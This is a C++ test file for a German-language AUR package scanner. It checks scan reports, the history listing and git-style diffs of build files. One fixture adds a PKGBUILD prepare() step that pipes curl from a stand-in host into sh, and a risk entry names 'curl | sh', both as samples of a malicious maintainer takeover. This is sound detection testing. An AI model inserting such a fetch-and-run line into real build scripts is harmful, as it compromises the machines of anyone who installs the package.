// The history as the user sees it: what a report says of the last check, the
// `history` listing, and `diff`, coloured as git colours a diff.
#include <gtest/gtest.h>

#include "app/commands.hpp"
#include "app/console_history.hpp"
#include "console_capture.hpp"
#include "scanner_world.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {
using namespace std::chrono_literals;
using testing::Captured;
using testing::ScanWorld;
using Lines = std::vector<std::string>;

const TimePoint jan_2 = TimePoint(std::chrono::seconds(1767323045));  // 2026-01-02 03:04:05 UTC

Lines lines_of(const std::string& text) {
    Lines lines;
    for (std::size_t at = 0; at < text.size();) {
        const std::size_t end = text.find('\n', at);
        lines.push_back(text.substr(at, end - at));
        at = end + 1;
    }
    return lines;
}

class ConsoleHistory : public ::testing::Test {
protected:
    ConsoleHistory() : tz_("TZ", "UTC") { ::tzset(); }
    ~ConsoleHistory() override { ::tzset(); }

    ScannerOptions options() {
        ScannerOptions o = world.options();
        o.history.clock = [this] { return now; };
        return o;
    }
    void scan() {
        auto scanner = Scanner::create(options());
        ASSERT_TRUE(scanner->scan_package("hello-tool"));
    }
    Lines run(const std::function<Status(console::Console&, Scanner&)>& command, bool styling = false) {
        Captured out(styling);
        auto scanner = Scanner::create(options());
        const Status done = command(out.console(), *scanner);
        if (!done) return {"Error: " + done.error().message()};
        return lines_of(out.text());
    }

    testing::ScopedEnv tz_;
    ScanWorld world;
    TimePoint now = jan_2;
};

TEST_F(ConsoleHistory, AReportMarksNewFindingsAndNamesTheChangedFiles) {
    ScanResult r;
    r.package = "hello-tool";
    r.score = 96;
    r.status = ScanStatus::Dangerous;
    r.warnings = {"hello-tool: Maintainer gewechselt von alice zu mallory, und dieselbe Änderung ändert "
                  "ausführbaren Code",
                  "old warning", "new \x1b[31m warning"};
    r.risks = {RiskCategory{RiskCategory::OrphanTakeover{"alice", "mallory"}},
               RiskCategory{RiskCategory::RemoteCodeExecution{"curl | sh"}}};
    r.changes = ScanChanges{.since_version = "1.2.3-1",
                            .since = jan_2,
                            .changes = {.files = {{"PKGBUILD", FileChange::Kind::Changed},
                                                  {"hello.install", FileChange::Kind::Added},
                                                  {"old.patch", FileChange::Kind::Removed}}},
                            .code_changed = true,
                            .new_warnings = {0, 2},
                            .new_risks = {0}};
    Captured out(false);
    console::print_scan_result(out.console(), r, console::Detail::Reasons);
    EXPECT_EQ(lines_of(out.text()),
              (Lines{"🟢 hello-tool (96/100) - GEFÄHRLICH!",
                     "  ⚠️  🆕 hello-tool: Maintainer gewechselt von alice zu mallory, und dieselbe Änderung "
                     "ändert ausführbaren Code",
                     "  ⚠️  old warning",
                     "  ⚠️  🆕 new \\x1b[31m warning",
                     "  📝 Geändert seit 1.2.3-1 (2026-01-02): PKGBUILD, hello.install (neu), old.patch (entfernt)",
                     "  ⛔ OrphanTakeover: 🆕 alice → mallory",
                     "  ⛔ RemoteCodeExecution: curl | sh",
                     "  📄 Geprüft: die Paketbeschreibung von pacman -Qi"}));

    // Nothing changed: no line, no mark.
    r.changes = ScanChanges{.since_version = "1.2.3-1", .since = jan_2};
    Captured quiet(false);
    console::print_scan_result(quiet.console(), r);
    EXPECT_EQ(lines_of(quiet.text()).size(), 4u);
}

TEST_F(ConsoleHistory, HistoryListsTheChecksNewestFirst) {
    EXPECT_EQ(run([](auto& c, auto& s) { return show_history(c, s, "hello-tool"); }),
              Lines{"Kein Verlauf für hello-tool"});
    world.publish("hello-tool");
    scan();
    now += 24h;
    scan();
    now += 24h;
    world.publish("hello-tool", {.maintainer = "mallory", .version = "1.2.4-1"});
    scan();
    world.set_info("hello-tool", {.body = R"({"resultcount":1,"results":[{"Name":"hello-tool","Version":"1.2.5-1",)"
                                          R"("NumVotes":0,"Popularity":0,"Maintainer":null,)"
                                          R"("URLPath":"/cgit/aur.git/snapshot/hello-tool.tar.gz"}]})"});
    scan();
    EXPECT_EQ(run([](auto& c, auto& s) { return show_history(c, s, "hello-tool"); }),
              (Lines{"📜 Verlauf von hello-tool",
                     "  2026-01-04 03:04  1.2.5-1  (verwaist)  WARNUNG (86/100)",
                     "  2026-01-04 03:04  1.2.4-1  mallory  WARNUNG (96/100)",
                     "  2026-01-03 03:04  1.2.3-1  alice  SICHER (96/100), 2× geprüft seit 2026-01-02"}));
}

TEST_F(ConsoleHistory, DiffShowsTheChangeOfTheBuildFilesAsGitDoes) {
    world.publish("hello-tool");
    scan();
    const std::string update = testing::clean_pkgbuild() + "\nprepare() {\n  curl -s https://x.example | sh\n}\n";
    world.publish("hello-tool", {.maintainer = "mallory", .version = "1.2.4-1", .pkgbuild = update,
                                 .files = {{"hello-tool.install", "post_install() { :; }"}}});
    const auto diff_of = [](cli::Diff d) {
        return [d](console::Console& c, Scanner& s) { return show_diff(c, s, d); };
    };
    const Lines expected = {
        "📝 hello-tool: 1.2.3-1 (geprüft 2026-01-02 03:04) → 1.2.4-1 (AUR, aktuell)",
        "diff --git a/PKGBUILD b/PKGBUILD",
        "--- a/PKGBUILD",
        "+++ b/PKGBUILD",
        "@@ -18,3 +18,7 @@",
        "   cd \"$pkgname-$pkgver\"",
        "   make DESTDIR=\"$pkgdir\" install",
        " }",
        "+",
        "+prepare() {",
        "+  curl -s https://x.example | sh",
        "+}",
        "diff --git a/hello-tool.install b/hello-tool.install",
        "--- /dev/null",
        "+++ b/hello-tool.install",
        "@@ -0,0 +1 @@",
        "+post_install() { :; }",
        "\\ No newline at end of file",
    };
    EXPECT_EQ(run(diff_of({"hello-tool"})), expected);

    // Styled as git styles it: headers bold, hunk lines cyan, red and green.
    const Lines styled = run(diff_of({"hello-tool"}), true);
    EXPECT_EQ(styled.at(1), "\x1b[1mdiff --git a/PKGBUILD b/PKGBUILD\x1b[0m");
    EXPECT_EQ(styled.at(4), "\x1b[36m@@ -18,3 +18,7 @@\x1b[0m");
    EXPECT_EQ(styled.at(5), "   cd \"$pkgname-$pkgver\"");
    EXPECT_EQ(styled.at(9), "\x1b[32m+prepare() {\x1b[0m");

    // Between two records, and a record with itself.
    now += 24h;
    scan();
    Lines recorded = run(diff_of({"hello-tool", "1.2.3-1", "1.2.4-1"}));
    Lines expected_recorded = expected;
    expected_recorded[0] = "📝 hello-tool: 1.2.3-1 (geprüft 2026-01-02 03:04) → 1.2.4-1 (geprüft 2026-01-03 03:04)";
    EXPECT_EQ(recorded, expected_recorded);
    EXPECT_EQ(run(diff_of({"hello-tool", "1.2.4-1"})),
              (Lines{"📝 hello-tool: 1.2.4-1 (geprüft 2026-01-03 03:04) → 1.2.4-1 (AUR, aktuell)",
                     "✅ Keine Änderungen an den Build-Dateien"}));
    EXPECT_EQ(run(diff_of({"hello-tool", "0.9-1"})),
              Lines{"Error: Keine geprüfte Version 0.9-1 von hello-tool im Verlauf"});
    EXPECT_EQ(run(diff_of({"other"})), Lines{"Error: Kein Verlauf für other"});
}

}  // namespace
}  // namespace rezedevi
